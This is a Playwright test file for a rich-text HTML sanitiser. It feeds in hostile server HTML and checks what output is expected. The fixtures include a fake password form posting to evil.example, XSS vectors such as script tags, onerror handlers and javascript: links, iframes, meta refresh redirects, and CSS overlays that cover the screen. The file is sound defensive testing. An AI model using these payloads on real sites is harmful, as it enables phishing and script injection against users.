// @ts-check
import { after, before, describe, it } from 'node:test'
import assert from 'node:assert/strict'
import { chromium } from 'playwright-core'
import { chromiumPath, login, startDevServer, startE2e } from './lib.mjs'
import { DEMO_CREDENTIALS } from '../dev/demo-server/server.mjs'

// Server rich text shows words, pictures, lists, tables and http(s) links only. The sanitiser
// needs a real DOM, so its cases run in Chromium.

const FIXED_OVER_SCREEN = 'position:fixed;top:0;left:0;width:100%;height:100%;z-index:9999;background:#fff'

/** @type {[string, string, string][]} what, the server's HTML, what is shown */
const CASES = [
  ['a style element, which would restyle the app', '<style>.van-nav-bar,body{background:red}</style><p>答</p>', '<p>答</p>'],
  ['a style element that blanks the screen', '<style>body{display:none}</style><p>条款</p>', '<p>条款</p>'],
  [
    'a form asking for the password, with its address and controls',
    '<p>说明</p><form action="https://evil.example/" method="post">请重新输入登录密码<input type="password" name="pw"><button>提交</button></form>',
    '<p>说明</p>',
  ],
  ['a form without an address', '<form><input name="q"><select><option>一</option></select><textarea>x</textarea></form><p>后</p>', '<p>后</p>'],
  ['a paragraph laid over the whole screen', `<p style="${FIXED_OVER_SCREEN}">盖住</p>`, '<p>盖住</p>'],
  ['an absolute or sticky layer, keeping the colour', '<p style="color:red;position:absolute;z-index:99">红</p><p style="position:sticky;top:0">粘</p>', '<p style="color:red">红</p><p>粘</p>'],
  ['a transform or a margin that moves text off its place', '<p style="transform:translateY(-500px);margin-top:-900px">移</p>', '<p>移</p>'],
  ['a style value that fetches or hides a declaration', '<span style="color:red/*;position:fixed*/;background-color:url(https://x.example/a.png)">字</span>', '<span>字</span>'],
  ['colours, weight and alignment', '<p style="text-align:center;font-weight:bold;color:rgb(200, 0, 0)">标题</p>', '<p style="text-align:center;font-weight:bold;color:rgb(200, 0, 0)">标题</p>'],
  ['the app\'s own classes and ids', '<div class="van-overlay" id="app">层</div>', '<div>层</div>'],
  ['a dialog or a popover the browser lays on top', '<dialog open>盖</dialog><div popover="manual">弹</div>', '<div>弹</div>'],
  ['a style inside a drawing', '<svg><style>body{display:none}</style></svg><p>图后</p>', '<p>图后</p>'],
  ['a frame, a stylesheet link and a refresh', '<iframe src="https://x.example/"></iframe><link rel="stylesheet" href="https://x.example/a.css"><meta http-equiv="refresh" content="0;url=https://x.example/">', ''],
  ['scripts, handlers and script links', '<p onclick="x()">看</p><script>alert(1)</script><img src="x.png" onerror="alert(2)"><a href="javascript:alert(3)">链接</a>', '<p>看</p><img src="x.png"><a>链接</a>'],
  ['links other than http(s)', '<a href="mailto:a@b.example">邮件</a><a href="tel:10086">电话</a>', '<a>邮件</a><a>电话</a>'],
  ['http(s) links and pictures', '<a href="https://help.example/a?b=1">帮助</a><img src="https://img.example/a.png" alt="图" width="200">', '<a href="https://help.example/a?b=1">帮助</a><img src="https://img.example/a.png" alt="图" width="200">'],
  ['lists and tables', '<ol start="2"><li>一</li></ol><ul><li>二</li></ul><table><tr><th colspan="2">表</th></tr><tr><td>1</td><td>2</td></tr></table>', '<ol start="2"><li>一</li></ol><ul><li>二</li></ul><table><tbody><tr><th colspan="2">表</th></tr><tr><td>1</td><td>2</td></tr></tbody></table>'],
  ['headings and emphasis', '<h3>第一条</h3><p><strong>粗</strong><em>斜</em><u>下</u><br>换行</p>', '<h3>第一条</h3><p><strong>粗</strong><em>斜</em><u>下</u><br>换行</p>'],
]

describe('the rich-text sanitiser in Chromium', () => {
  /** @type {Awaited<ReturnType<typeof startDevServer>>} */
  let server
  /** @type {import('playwright-core').Browser} */
  let browser
  /** @type {import('playwright-core').Page} */
  let page
  before(async () => {
    server = await startDevServer(['e2e/fixtures/blank.html'])
    browser = await chromium.launch({ executablePath: chromiumPath(), headless: true })
    page = await browser.newPage()
    await page.goto(server.url('e2e/fixtures/blank.html'))
  })
  after(async () => {
    await browser?.close()
    await server?.close()
  })

  for (const [what, html, shown] of CASES) {
    it(`shows ${what} as ${JSON.stringify(shown)}`, async () => {
      const clean = await page.evaluate(async (input) => {
        const { sanitizeHtml } = await import(/* @vite-ignore */ '/src/frame/common/rich-text.ts')
        return sanitizeHtml(input)
      }, html)
      assert.equal(clean, shown)
    })
  }
})

describe('server rich text in the app', () => {
  /** @type {Awaited<ReturnType<typeof startE2e>>} */
  let e
  before(async () => {
    e = await startE2e()
  })
  after(async () => {
    await e?.close()
  })

  it('shows an agreement that carries a style, a form and a layer as its words only', async () => {
    const { page } = e
    let posted = false
    page.on('request', (r) => {
      if (r.method() === 'POST' && r.url().startsWith('https://evil.example/')) posted = true
    })
    await page.route('**/api/agreement', (route) =>
      route.fulfill({
        contentType: 'application/json',
        body: JSON.stringify({
          code: 0,
          msg: 'ok',
          data: {
            content:
              '<style>body{display:none}.van-nav-bar{background:red}</style><h3>用户协议</h3>' +
              `<p style="${FIXED_OVER_SCREEN}">盖住全屏</p>` +
              '<form action="https://evil.example/" method="post">请重新输入登录密码<input type="password"><button>提交</button></form>',
          },
        }),
      }),
    )
    await page.goto(e.baseURL)
    await page.getByText('用户协议', { exact: true }).click()
    await page.waitForURL(/pages\/login\/statement\?type=1/)
    await page.locator('.statement h3', { hasText: '用户协议' }).waitFor()
    assert.equal(await page.locator('.statement style, .statement form, .statement input, .statement button').count(), 0)
    assert.equal(await page.getByText('请重新输入登录密码').count(), 0)
    const shown = await page.evaluate(() => {
      const layer = [...document.querySelectorAll('.statement p')].find((p) => p.textContent === '盖住全屏')
      const bar = document.querySelector('.van-nav-bar')
      return {
        body: getComputedStyle(document.body).display,
        bar: bar ? getComputedStyle(bar).backgroundColor : 'none',
        position: layer ? getComputedStyle(layer).position : 'none',
      }
    })
    assert.equal(shown.body, 'block')
    assert.equal(shown.position, 'static')
    assert.notEqual(shown.bar, 'rgb(255, 0, 0)')
    await page.goBack()
    await page.waitForURL(/pages\/login\/login/)
    await login(page, DEMO_CREDENTIALS.adminAccount, DEMO_CREDENTIALS.adminPassword)
    await page.waitForURL(/pages\/workbench\/workbench/)
    assert.equal(posted, false)
  })
})
